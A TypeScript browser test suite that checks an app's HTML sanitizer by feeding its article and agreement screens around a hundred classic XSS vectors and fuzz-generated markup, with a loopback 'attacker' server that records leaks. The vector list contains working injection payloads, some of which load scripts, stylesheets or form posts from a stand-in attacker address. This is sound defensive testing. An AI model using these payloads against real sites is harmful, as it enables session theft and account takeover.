// Server HTML (articles, agreements) is untrusted. These tests feed it hostile markup through the app's own screens
// and watch a real browser: nothing may run, nothing may reach the attacker, nothing dangerous may stay in the DOM.
import fc from 'fast-check';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { writeSetting } from '../server/src/db/setting';
import { launchBrowser, startServer } from './support';

/** Every script that manages to run calls this with its case number; the binding reaches every frame. */
const CANARY = '__xss';
const MARKER = '<p class="case-start">案例</p>';

/** The classic families of script injection; `P` is the canary call, `A` the attacker's address. */
const CLASSIC_VECTORS = (P: string, A: string): string[] => [
  // Script elements, whole, split, nested and from another address.
  `<script>${P}</script>`,
  `<SCRIPT>${P}</SCRIPT>`,
  `<script src="${A}/script.js"></script>`,
  `<scr<script>ipt>${P}</scr</script>ipt>`,
  `<<script>script>${P}<</script>/script>`,
  `<script/x>${P}</script>`,
  `<svg><script>${P}</script></svg>`,
  `<svg><script href="data:text/javascript,${P}"></script></svg>`,
  // Event handlers, in every spelling a parser accepts.
  `<img src=x onerror=${P}>`,
  `<img src="x" oNeRrOr="${P}">`,
  `<img/src/onerror=${P}>`,
  '<img src=`x` onerror=' + P + '>',
  `<img src=x onerror="&#x5f;&#x5f;xss(1)">`,
  `<img src=x:x onerror=${P} />`,
  `<svg onload=${P}>`,
  `<svg/onload=${P}>`,
  `<body onload=${P}>`,
  `<details open ontoggle=${P}>`,
  `<input autofocus onfocus=${P}>`,
  `<select autofocus onfocus=${P}></select>`,
  `<textarea autofocus onfocus=${P}></textarea>`,
  `<video><source onerror=${P}></video>`,
  `<audio src=x onerror=${P}></audio>`,
  `<video src=x onerror=${P}></video>`,
  `<picture><source srcset=x><img src=x onerror=${P}></picture>`,
  `<input type=image src=x onerror=${P}>`,
  `<marquee onstart=${P}>x</marquee>`,
  `<div style="animation:spin 1s" onanimationstart=${P}>x</div>`,
  `<div onpointerenter=${P} onmouseover=${P} onclick=${P}>x</div>`,
  `<svg><animate onbegin=${P} attributeName=x dur=1s></svg>`,
  `<svg><set onbegin=${P} attributeName=x to=1></svg>`,
  // Script addresses: javascript:, vbscript: and data: in links, frames, objects and forms.
  `<a href="javascript:${P}">x</a>`,
  `<a href="JaVaScRiPt:${P}">x</a>`,
  `<a href=" javascript:${P}">x</a>`,
  `<a href="\u0001javascript:${P}">x</a>`,
  `<a href="jav&#x09;ascript:${P}">x</a>`,
  `<a href="jav\nascript:${P}">x</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${P}">x</a>`,
  `<a href="&#x6A;avascript&colon;${P}">x</a>`,
  `<a href="javascript&#0000058${P}">x</a>`,
  `<a href="vbscript:msgbox(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygxKTwvc2NyaXB0Pg==">x</a>`,
  `<a href="data:text/html,<script>${P}</script>">x</a>`,
  `<iframe src="javascript:${P}"></iframe>`,
  `<iframe src="data:text/html,<script>${P}</script>"></iframe>`,
  `<object data="javascript:${P}"></object>`,
  `<object data="data:text/html,<script>${P}</script>"></object>`,
  `<embed src="javascript:${P}">`,
  `<embed src="data:image/svg+xml,<svg onload='${P}'/>">`,
  `<svg><a xlink:href="javascript:${P}"><text y=20>x</text></a></svg>`,
  `<svg><a href="javascript:${P}"><text y=20>x</text></a></svg>`,
  `<svg><a><animate attributeName=href values="javascript:${P}"/><text y=20>x</text></a></svg>`,
  `<svg><set attributeName=href to="javascript:${P}"/></svg>`,
  `<math href="javascript:${P}">x</math>`,
  `<math><maction actiontype=statusline xlink:href="javascript:${P}">x</maction></math>`,
  `<img src="javascript:${P}">`,
  `<img srcset="javascript:${P} 1x">`,
  `<table background="javascript:${P}"><tr><td>x</td></tr></table>`,
  // Frames whose content is inline.
  `<iframe srcdoc="<script>${P}</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=${P}&gt;"></iframe>`,
  // Navigation of the whole app: refresh, base address and form targets.
  `<meta http-equiv="refresh" content="0;url=javascript:${P}">`,
  `<meta http-equiv="refresh" content="0;url=${A}/refresh">`,
  `<meta http-equiv="set-cookie" content="session=stolen">`,
  `<base href="${A}/base/"><a href="next">x</a>`,
  `<base href="javascript:${P}//"><a href="x">x</a>`,
  `<form action="javascript:${P}"><button>x</button></form>`,
  `<form action="${A}/form" method=post><input name=telephone><button>x</button></form>`,
  `<form><button formaction="javascript:${P}">x</button></form>`,
  `<form id=f></form><button form=f formaction="${A}/formaction">x</button>`,
  `<isindex action="javascript:${P}" type=image>`,
  // Style: old script expressions, script addresses and outside sheets.
  `<div style="width:expression(${P})">x</div>`,
  `<div style="background:url(javascript:${P})">x</div>`,
  `<div style="behavior:url(${A}/x.htc)">x</div>`,
  `<style>@import '${A}/sheet.css';</style>`,
  `<style>*{background:url("javascript:${P}")}</style>`,
  `<link rel=stylesheet href="${A}/sheet.css">`,
  `<link rel=import href="${A}/import.html">`,
  // Mutation: markup that parses differently once it is serialised and parsed again.
  `<noscript><p title="</noscript><img src=x onerror=${P}>"></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${P}>">`,
  `<svg><p><style><a id="</style><img src=1 onerror=${P}>">`,
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror=${P}&gt;">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${P}>`,
  `<math><mi><svg><style><img src=x onerror=${P}></style></svg></mi></math>`,
  `<svg><style><img src=x onerror=${P}></style></svg>`,
  `<math><style><img src=x onerror=${P}></style></math>`,
  `<svg><foreignObject><img src=x onerror=${P}></foreignObject></svg>`,
  `<svg><desc><img src=x onerror=${P}></desc></svg>`,
  `<table><tr><td><svg><desc><table><tr><td><img src=x onerror=${P}></td></tr></table></desc></svg></td></tr></table>`,
  `<template><img src=x onerror=${P}></template>`,
  `<select><template><img src=x onerror=${P}></template></select>`,
  `<textarea></textarea><img src=x onerror=${P}>`,
  `<title><img src=x onerror=${P}></title>`,
  `<xmp><img src=x onerror=${P}></xmp>`,
  `<noembed><img title="</noembed><img src=x onerror=${P}>"></noembed>`,
  `<noframes><img title="</noframes><img src=x onerror=${P}>"></noframes>`,
  `<iframe><img title="</iframe><img src=x onerror=${P}>"></iframe>`,
  `<!--><img src=x onerror=${P}>-->`,
  `<!--<img src="--><img src=x onerror=${P}//">`,
  `<![CDATA[><img src=x onerror=${P}>]]>`,
  `<a title="a&quot;><img src=x onerror=${P}>">x</a>`,
  `<img title="&lt;/p&gt;&lt;img src=x onerror=${P}&gt;" src=x>`,
  `<img src="x" title='src="x" onerror="${P}"'>`,
  // Clobbering of the page's own names.
  `<img name=getElementById><form name=body><input name=innerHTML></form>`,
  `<a id=${CANARY} href="${A}/clobber">x</a>`,
];

/** A word as a browser still reads it: any letter case, characters written as references, tabs inside. */
function spelled(word: string): fc.Arbitrary<string> {
  const forms = fc.constantFrom('same', 'upper', 'decimal', 'hex', 'tab');
  return fc.array(forms, { minLength: word.length, maxLength: word.length }).map((chosen) =>
    [...word]
      .map((character, index) => {
        const code = character.codePointAt(0) ?? 0;
        switch (chosen[index]) {
          case 'upper':
            return character.toUpperCase();
          case 'decimal':
            return `&#${code};`;
          case 'hex':
            return `&#x${code.toString(16)};`;
          case 'tab':
            return `\t${character}`;
          default:
            return character;
        }
      })
      .join(''),
  );
}

/** Generated markup from the same families: handlers, script addresses, break-outs and nesting, combined freely. */
function generatedMarkup(attackerUrl: string): fc.Arbitrary<string> {
  const code = fc.constantFrom(`${CANARY}(-1)`, `top.${CANARY}(-1)`, 'alert(1)', `location='${attackerUrl}/js'`);
  const scriptAddress = fc
    .tuple(
      fc.constantFrom('', ' ', '\u0001', '&#32;', '&#x0A;'),
      fc.oneof(spelled('javascript'), spelled('vbscript')),
      fc.constantFrom(':', '&colon;', '&#58;', '&#x3a;'),
      code,
    )
    .map((parts) => parts.join(''));
  const breakOut = fc
    .tuple(fc.constantFrom('"', "'", '', '</style>', '</title>', '</noscript>', '-->', ']]>', '</textarea>'), code)
    .map(([closing, script]) => `${closing}><img src=x onerror=${script}>`);
  const value = fc.oneof(
    code,
    scriptAddress,
    breakOut,
    code.map((script) => `data:text/html,<script>${script}</script>`),
    code.map((script) => `expression(${script})`),
    code.map((script) => `background:url(javascript:${script})`),
    // A picture's address may point anywhere (it is fetched as a picture), so the attacker's own address appears only
    // in `code`: a request to it means a script ran.
    fc.constantFrom('x', 'data:image/svg+xml,<svg onload=alert(1)>'),
  );
  const handler = fc.mixedCase(
    fc.constantFrom('onerror', 'onload', 'onfocus', 'onmouseover', 'ontoggle', 'onbegin', 'onanimationstart'),
  );
  const other = fc.constantFrom(
    ...['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc', 'style', 'srcset', 'background'],
    ...['poster', 'title', 'id', 'name', 'autofocus', 'open', 'http-equiv', 'content', 'is', 'slot'],
  );
  const attribute = fc
    .tuple(fc.oneof(handler, other), value, fc.constantFrom('"', "'", '', '`'))
    .map(([name, text, quote]) => ` ${name}=${quote}${text}${quote}`);
  const tag = fc.mixedCase(
    fc.constantFrom(
      ...['script', 'img', 'svg', 'math', 'a', 'iframe', 'object', 'embed', 'form', 'button', 'input', 'meta'],
      ...['base', 'link', 'style', 'template', 'noscript', 'textarea', 'title', 'xmp', 'noembed', 'select'],
      ...['option', 'details', 'video', 'audio', 'source', 'table', 'td', 'mtext', 'mglyph', 'foreignObject'],
      ...['desc', 'animate', 'set', 'use', 'p', 'div', 'span', 'body', 'frameset', 'plaintext', 'image'],
    ),
  );
  const text = fc.oneof(
    code,
    fc.constantFrom(
      'x',
      '</p>',
      '<!--',
      '-->',
      '<![CDATA[',
      ']]>',
      '</style>',
      '</svg>',
      '</math>',
      '&lt;img src=x onerror=alert(1)&gt;',
    ),
  );
  const { node } = fc.letrec<{ node: string; element: string }>((tie) => ({
    node: fc.oneof({ depthSize: 'small' }, text, tie('element')),
    element: fc
      .record({
        name: tag,
        attributes: fc.array(attribute, { maxLength: 3 }),
        children: fc.array(tie('node'), { maxLength: 3 }),
        isClosed: fc.boolean(),
      })
      .map(
        ({ name, attributes, children, isClosed }) =>
          `<${name}${attributes.join('')}>${children.join('')}${isClosed ? `</${name}>` : ''}`,
      ),
  }));
  return fc.array(node, { minLength: 1, maxLength: 6 }).map((nodes) => nodes.join(''));
}

/** How many generated bodies each screen is shown; HOSTILE_RUNS sets more for a longer search. */
const GENERATED_RUNS = Number(process.env.HOSTILE_RUNS) || 60;

/**
 * Attributes whose address the browser opens as a document: a link, a frame, an object, a form's target. A script
 * address (javascript:, vbscript:) is dangerous in any address attribute, a document of data (data:text/html) only
 * where it would be opened; on a video or a picture it is no more than a broken source.
 */
const OPENED_ADDRESSES: Record<string, string[]> = {
  href: ['a', 'area', 'base'],
  'xlink:href': ['*'],
  src: ['iframe', 'frame', 'embed'],
  data: ['object'],
  action: ['*'],
  formaction: ['*'],
};
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'poster', 'background'];

/** What survived in the screen's DOM that must not: handlers, script addresses, elements that load or run code. */
function dangerousLeftovers(
  root: HTMLElement,
  { addressAttributes, openedAddresses }: { addressAttributes: string[]; openedAddresses: Record<string, string[]> },
): string[] {
  const found: string[] = [];
  for (const element of [root, ...root.querySelectorAll('*')]) {
    const name = element.tagName.toLowerCase();
    if (/^(?:script|iframe|frame|object|embed|base|meta|link|form|style)$/.test(name)) found.push(`<${name}>`);
    for (const attribute of element.attributes) {
      const attributeName = attribute.name.toLowerCase();
      // Browsers drop control characters and blanks in an address before they read its scheme.
      const value = attribute.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      const opened = openedAddresses[attributeName]?.some((tag) => tag === '*' || tag === name) ?? false;
      const isScriptAddress = /^(?:javascript|vbscript):/.test(value) || (opened && value.startsWith('data:text/html'));
      if (attributeName.startsWith('on')) found.push(`<${name} ${attribute.name}>`);
      if (attributeName === 'srcdoc') found.push(`<${name} srcdoc>`);
      if (addressAttributes.includes(attributeName) && isScriptAddress) {
        found.push(`<${name} ${attribute.name}="${attribute.value}">`);
      }
    }
  }
  return found;
}

/** A server of the attacker's on loopback: every request that reaches it is a leak. */
async function startAttacker() {
  const hits: string[] = [];
  const server: Server = createServer((request, response) => {
    hits.push(`${request.method} ${request.url}`);
    response.writeHead(204).end();
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    /** The address that the vectors of one screen use, so that screens tested side by side tell their leaks apart. */
    urlFor: (screen: string) => `${origin}/${screen}`,
    /** Hands over, and forgets, the requests that reached the screen's address. */
    takeHits(screen: string): string[] {
      const own = hits.filter((hit) => hit.includes(` /${screen}/`));
      hits.splice(0, hits.length, ...hits.filter((hit) => !own.includes(hit)));
      return own;
    },
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  };
}

/** Where server HTML enters the app: the article (its pictures moved onto the image host first) and the agreement. */
const SCREENS = {
  article: {
    route: 'pages/hot-detail/hot-detail',
    open: async (page: Page, html: string) => {
      const articleId = await server.addArticle(html);
      await page.goto(`/pages/hot-detail/hot-detail?id=${articleId}`);
    },
  },
  agreement: {
    route: 'pages/agreement/agreement',
    open: async (page: Page, html: string) => {
      await writeSetting(server.app.ctx.db, { userAgreement: html });
      // The screen reads the stored settings as it loads, before the start-up fetch brings the same text.
      await page.evaluate(async () => {
        const reply = await fetch('/v1/setting');
        localStorage.setItem('setting', JSON.stringify(((await reply.json()) as { data: unknown }).data));
      });
      await page.goto('/pages/agreement/agreement?id=0');
    },
  },
} as const;
type ScreenName = keyof typeof SCREENS;
const SCREEN_NAMES = Object.keys(SCREENS) as ScreenName[];

/** A phone of its own for each screen, recording everything that ran or escaped while a case was shown. */
interface Phone {
  page: Page;
  ran: string[];
}

let server: Awaited<ReturnType<typeof startServer>>;
let attacker: Awaited<ReturnType<typeof startAttacker>>;
let browser: Browser;
const phones = new Map<ScreenName, Phone>();

async function openCanaryPhone(): Promise<Phone> {
  // The app's content security policy would stop most of these by itself; here the sanitizer alone must hold.
  const context = await browser.newContext({
    baseURL: server.baseUrl,
    viewport: { width: 375, height: 812 },
    isMobile: true,
    hasTouch: true,
    locale: 'zh-CN',
    bypassCSP: true,
    serviceWorkers: 'block',
  });
  const ran: string[] = [];
  await context.exposeBinding(
    CANARY,
    ({ frame }, id: unknown) => void ran.push(`script ${String(id)} ran in ${frame.url()}`),
  );
  context.on('page', (opened) => void ran.push(`a window opened at ${opened.url()}`));
  const page = await context.newPage();
  page.on('dialog', (dialog) => {
    ran.push(`dialog ${dialog.type()}: ${dialog.message()}`);
    void dialog.dismiss();
  });
  page.on('pageerror', (error) => void ran.push(`page error: ${error.message}`));
  await page.goto('/');
  return { page, ran };
}

beforeAll(async () => {
  [server, browser, attacker] = await Promise.all([startServer(), launchBrowser(), startAttacker()]);
  for (const screen of SCREEN_NAMES) phones.set(screen, await openCanaryPhone());
});

afterAll(async () => {
  await browser?.close();
  await Promise.all([server?.close(), attacker?.close()]);
});

/** Shows one body on one screen and answers what went wrong, if anything. */
async function findings(screen: ScreenName, html: string): Promise<string[]> {
  const { page, ran } = phones.get(screen)!;
  ran.splice(0);
  attacker.takeHits(screen);
  const { route, open } = SCREENS[screen];
  await open(page, MARKER + html);
  const body = page.locator(`section.screen[data-route="${route}"] .rich-text`);
  await body.locator('.case-start').waitFor();
  // Let pictures fail, frames load and refreshes fire before looking.
  await body.evaluate(async (root) => {
    const pending = [...root.querySelectorAll('img')].filter((image) => !image.complete);
    await Promise.all(
      pending.map(
        (image) =>
          new Promise((settled) => {
            image.addEventListener('load', settled, { once: true });
            image.addEventListener('error', settled, { once: true });
          }),
      ),
    );
    await new Promise((painted) => requestAnimationFrame(() => requestAnimationFrame(painted)));
  });
  const leftovers = await body.evaluate(dangerousLeftovers, {
    addressAttributes: ADDRESS_ATTRIBUTES,
    openedAddresses: OPENED_ADDRESSES,
  });
  const left = page.url().includes(route) ? [] : [`the app navigated to ${page.url()}`];
  return [...ran, ...attacker.takeHits(screen).map((hit) => `attacker reached: ${hit}`), ...left, ...leftovers];
}

/** Shows every classic vector on its own and answers those that got through, with what they did. */
async function classicFailures(screen: ScreenName) {
  const failures: Array<{ vector: string; found: string[] }> = [];
  const vectors = CLASSIC_VECTORS(`${CANARY}(1)`, attacker.urlFor(screen));
  for (const [index, vector] of vectors.entries()) {
    const found = await findings(screen, vector.replaceAll(`${CANARY}(1)`, `${CANARY}(${index})`));
    if (found.length > 0) failures.push({ vector, found });
  }
  return failures;
}

describe('hostile server HTML', () => {
  // Each screen has a phone of its own, so the screens are tested side by side.
  it.concurrent.each(SCREEN_NAMES)(
    'on the %s screen neither the classic injection vectors nor generated markup run anything',
    { timeout: 600_000 },
    async (screen) => {
      expect(await classicFailures(screen)).toEqual([]);
      await fc.assert(
        fc.asyncProperty(generatedMarkup(attacker.urlFor(screen)), async (html) => {
          expect(await findings(screen, html)).toEqual([]);
        }),
        { numRuns: GENERATED_RUNS },
      );
    },
  );
});
